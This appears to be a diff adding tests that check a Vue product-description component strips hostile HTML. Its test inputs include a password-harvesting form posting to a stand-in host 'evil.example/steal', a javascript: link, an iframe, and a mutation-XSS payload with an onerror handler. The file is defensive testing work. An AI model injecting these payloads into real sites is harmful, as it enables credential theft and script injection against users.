@@ -60,6 +60,37 @@ describe('GoodAttr', () => {
     expect(html).not.toContain('alert(2)');
   });
 
+  it.each([
+    ['a style sheet', '<p>好喝</p><style>*{display:none}</style>', ['<style', 'display:none']],
+    [
+      'a form asking for a password',
+      '<p>好喝</p><form action="https://evil.example/steal" method="post"><input type="password" name="p">' +
+        '<button>登录</button><textarea></textarea><select><option>1</option></select></form>',
+      ['<form', '<input', '<button', '<textarea', '<select', 'evil.example'],
+    ],
+    [
+      'script links and frames',
+      '<p>好喝</p><a href="javascript:alert(1)">点我</a><iframe src="https://evil.example"></iframe>',
+      ['javascript:', '<iframe', 'evil.example'],
+    ],
+    [
+      'markup that changes meaning when parsed again',
+      '<p>好喝</p><math><mtext><table><mglyph><style><img src=x onerror=alert(2)>',
+      ['onerror', 'alert(2)'],
+    ],
+  ])('keeps %s out of the description', (_case, description, forbidden) => {
+    const wrapper = mount(GoodAttr, { props: { detail: detail({ description }) } });
+    const html = wrapper.find('.good-attr__description').html();
+    expect(html).toContain('好喝');
+    for (const text of forbidden) expect(html).not.toContain(text);
+  });
+
+  it('keeps ordinary rich text with its inline styles and pictures', () => {
+    const description = '<p style="color: red; text-align: center">好喝<img src="x.png"><br><em>冰镇</em></p>';
+    const wrapper = mount(GoodAttr, { props: { detail: detail({ description }) } });
+    expect(wrapper.find('.good-attr__description').html()).toContain(description);
+  });
+
   it('without SKUs nothing is worked out: every content stays empty', () => {
     const wrapper = mount(GoodAttr, { props: { detail: detail({ productSkuDTOList: [] }) } });
     expect(rowContents(wrapper).map(([, content]) => content)).toEqual(['', '', '']);
